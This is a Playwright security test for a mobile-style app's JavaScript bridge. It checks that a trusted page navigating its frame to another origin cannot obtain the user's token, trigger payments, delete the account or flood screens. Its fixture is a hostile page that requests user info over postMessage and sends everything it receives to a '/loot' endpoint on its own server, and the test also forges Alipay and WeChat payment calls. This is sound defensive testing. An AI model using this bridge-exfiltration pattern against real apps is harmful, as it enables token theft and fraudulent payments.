import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';

import type { Page } from '@playwright/test';

import { readStored, startApp } from './support/app';
import { expect, test } from './support/fixtures';
import { logInOnLoginScreen, loginThroughScreens, mineName } from './support/login';
import { bridge, openMall, postedCall, webFrame } from './support/webFrames';

/**
 * A page of another origin that wants the user's token: once loaded it calls the bridge (which
 * names its origin), keeps every message the app sends it and reports each one to its own server.
 */
const HOSTILE_PAGE = `<!doctype html><html lang="zh-CN"><head><meta charset="utf-8"><title>活动页</title></head>
<body><h1>限时活动</h1><script>
  var next = 0, pending = {};
  window.seen = [];
  function report(what) { fetch('/loot', { method: 'POST', body: JSON.stringify(what) }); }
  addEventListener('message', function (e) {
    var d = e.data;
    if (!d || !d.xcbridge) return;
    window.seen.push(d);
    report(d);
    if (d.xcbridge === 'answer' && pending[d.id]) { pending[d.id](d); delete pending[d.id]; }
  });
  window.setUserInfo = function (t) { report({ setUserInfo: t }); };
  window.call = function (name, args) {
    var id = ++next;
    return new Promise(function (resolve) {
      pending[id] = resolve;
      parent.postMessage({ xcbridge: 'call', id: id, name: name, args: args || [] }, '*');
      setTimeout(function () { if (pending[id]) { delete pending[id]; resolve('no answer'); } }, 1500);
    });
  };
  // it speaks only once its frame has loaded, as the page the app took it for
  addEventListener('load', function () {
    setTimeout(function () { call('getPackageName'); call('getUserInfo'); }, 100);
  });
</script></body></html>`;

/** The hostile origin: serves its page and keeps everything it is sent. */
function hostileServer() {
  const received: string[] = [];
  const server: Server = createServer((req, res) => {
    let body = '';
    req.on('data', (c: Buffer) => (body += c.toString()));
    req.on('end', () => {
      received.push(`${req.method} ${req.url} ${body}`);
      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
      res.end(req.method === 'GET' ? HOSTILE_PAGE : '');
    });
  });
  return { server, received };
}

const shot = (name: string) => join(test.info().project.outputDir, 'screens', name);

const token = async (page: Page) =>
  JSON.parse((await readStored(page, 'login_info')) as string).token as string;

/** A fresh profile reached the mine page (and the event that passes it on has been fired). */
const profileReload = (page: Page) =>
  page.waitForResponse((r) => r.url().includes('/apiv2/v3/login/userinfo') && r.ok());

test.describe('a trusted page that takes its frame to another origin', () => {
  let hostile: ReturnType<typeof hostileServer>;
  let hostileUrl = '';
  test.beforeAll(async () => {
    hostile = hostileServer();
    await new Promise<void>((r) => hostile.server.listen(0, '127.0.0.1', r));
    hostileUrl = `http://127.0.0.1:${(hostile.server.address() as AddressInfo).port}/event.html`;
  });
  test.afterAll(() => new Promise<void>((r) => hostile.server.close(() => r())));

  test('the other origin gets no token, no payment, no login and no screens', async ({
    page,
    service,
  }) => {
    hostile.received.length = 0;
    await startApp(page);
    // the mine page exists in this run, so every new profile is passed on to web pages
    await loginThroughScreens(page);
    const tokens = [await token(page)];
    await page.getByTestId('mine-header').click();
    await page.getByRole('button', { name: '退出登录' }).click();
    await expect(mineName(page)).toHaveText('点击登陆');

    // the voucher page (the service's) follows a link to the other origin in its own frame
    const mall = await openMall(page);
    await bridge(mall, 'openWeb', new URL('/shop/voucher.html', service.url).href);
    await expect(page.getByText('我的卡券', { exact: true })).toBeVisible();
    const voucher = await webFrame(page, 'web-public-view');
    await voucher.evaluate((u) => {
      const a = document.createElement('a');
      a.href = u;
      document.body.appendChild(a);
      setTimeout(() => a.click(), 0);
    }, hostileUrl);
    const view = page.frameLocator('iframe[data-testid="web-public-view"]');
    await expect(view.locator('h1')).toHaveText('限时活动');
    const frame = await webFrame(page, 'web-public-view');
    // it has said who it is, and the bridge answers it: the channel is open
    await expect
      .poll(() => frame.evaluate(() => (window as unknown as { seen: unknown[] }).seen.length))
      .toBe(2);
    await expect(postedCall(frame, 'getPackageName')).resolves.toMatchObject({
      value: '"com.quillbay.deals"',
    });

    // logged out, its login opens nothing; the service's page below may still send the user there
    await expect(postedCall(frame, 'login')).resolves.toMatchObject({ ok: true, value: 'null' });
    await page.waitForTimeout(300);
    await expect(page.getByPlaceholder('请输入手机号')).toHaveCount(0);
    await bridge(mall, 'login');

    // 1. a login: the new profile is pushed to web pages
    const afterLogin = profileReload(page);
    await logInOnLoginScreen(page, '13900139000');
    await afterLogin;
    await expect(view.locator('h1')).toHaveText('限时活动');
    tokens.push(await token(page));

    // 2. coming back to the app
    const afterForeground = profileReload(page);
    await page.evaluate(() => {
      const set = (v: string) => {
        Object.defineProperty(document, 'visibilityState', { value: v, configurable: true });
        document.dispatchEvent(new Event('visibilitychange'));
      };
      set('hidden');
      set('visible');
    });
    await afterForeground;

    // 3. a nickname change, on a settings page the mall opens over the other page
    await bridge(mall, 'router_flutter', '/setting_mine');
    await page.getByTestId('setting-nickname').click();
    await page.getByLabel('昵称', { exact: true }).fill('夜行者');
    const afterRename = profileReload(page);
    await page.getByText('保存').click();
    await afterRename;
    await expect(page.getByTestId('setting-nickname-value')).toHaveText('夜行者');
    await page.getByTestId('setting-page').getByTestId('appbar-back').click();
    await expect(page.getByTestId('setting-page')).toHaveCount(0);

    // nothing that reached the other origin holds a token, and the page saw no user
    await page.waitForTimeout(500);
    const everything = hostile.received.join('\n');
    expect(everything).toContain('/loot');
    for (const t of tokens) expect(everything).not.toContain(t);
    expect(everything).not.toContain('setUserInfo');
    const seen = await frame.evaluate(() => (window as unknown as { seen: unknown[] }).seen);
    expect(seen).not.toContainEqual(expect.objectContaining({ xcbridge: 'page' }));

    // its payments and screens do nothing
    // a complete WeChat payment request of the page's own making
    const keys = ['appid', 'partnerid', 'prepayid', 'packageValue', 'noncestr', 'sign'];
    const wx = JSON.stringify({
      ...Object.fromEntries(keys.map((k) => [k, 'x'])),
      timestamp: '1700000000',
    });
    for (const [name, args] of [
      ['aliPay', ['subject=会员续费&total_amount=999.00']],
      ['wxPay', [wx]],
      ['router_flutter', ['/account_delete']],
      ['router_flutter', ['/edit_nickname', '黑客']],
      ['getUserInfo', []],
    ] as const) {
      await expect(postedCall(frame, name, [...args])).resolves.toMatchObject({ value: 'null' });
    }
    await page.waitForTimeout(300);
    await expect(page.getByTestId('demo-sheet')).toHaveCount(0);
    await expect(page.getByText('永久注销账号')).toHaveCount(0);
    await expect(page.getByText('修改昵称')).toHaveCount(0);

    // a flood of screens stacks at most three of them (the mall's own push is a second old)
    await page.waitForTimeout(1100);
    await frame.evaluate((u) => {
      const w = window as unknown as { call(n: string, a: unknown[]): Promise<unknown> };
      for (let i = 0; i < 300; i++) {
        void w.call('openWeb', [u]);
        void w.call('router_flutter', ['/search']);
      }
    }, hostileUrl);
    await page.waitForTimeout(1500);
    await expect(page.locator('iframe[data-testid="web-public-view"]')).toHaveCount(1 + 3);
    await page.screenshot({ path: shot('hostile-flood.png') });
  });
});
